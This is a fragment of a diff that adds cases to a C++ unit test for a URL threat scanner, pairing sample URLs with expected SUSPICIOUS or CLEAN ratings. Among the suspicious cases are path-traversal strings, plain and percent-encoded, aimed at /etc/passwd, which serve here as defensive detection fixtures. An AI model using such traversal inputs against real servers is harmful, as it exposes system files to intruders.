+      {"https://files.example.com/a.hta", ThreatLevel::SUSPICIOUS, "HTML application"},
+      {"https://example.com/static/..%2f..%2fetc/passwd", ThreatLevel::SUSPICIOUS, "Encoded"},
+      {"https://example.com/a/../../etc/passwd", ThreatLevel::SUSPICIOUS, "\"../\""},
+      {long_label.c_str(), ThreatLevel::SUSPICIOUS, "label of 200 characters"},
       // everyday URLs stay clean
       {"https://example.com/docs?page=2", ThreatLevel::CLEAN, ""},
       {"http://example.com", ThreatLevel::CLEAN, ""},
@@ -234,6 +463,16 @@ TEST(ScanUrl, JudgesSchemesHostsPortsAndBlobs) {
       {"https://example.com/caf%C3%A9", ThreatLevel::CLEAN, ""},
       {"example.com/docs", ThreatLevel::CLEAN, ""},
       {"  https://example.com/  ", ThreatLevel::CLEAN, ""},
+      // An empty last path segment has no text range (this once crashed the path checks).
+      {"https://facebook.github.io/react/", ThreatLevel::CLEAN, ""},
+      {"https://apple.stackexchange.com/questions/1", ThreatLevel::CLEAN, ""},
+      {"https://bit.ly/", ThreatLevel::CLEAN, ""},
+      {"https://accounts.google.com/o/oauth2/auth?redirect_uri=https://app.example/cb",
+       ThreatLevel::CLEAN, ""},
+      {"https://accounts.google.com/ServiceLogin?continue=https://mail.google.com/",
+       ThreatLevel::CLEAN, ""},
+      {"https://cdn.jsdelivr.net/npm/jquery@3/dist/jquery.min.js", ThreatLevel::CLEAN, ""},
+      {"https://www.amazon.co.uk/dp/B01", ThreatLevel::CLEAN, ""},
   };
   auto scanner = zc::make_input_scanner();
   for (const Case& c : cases) {
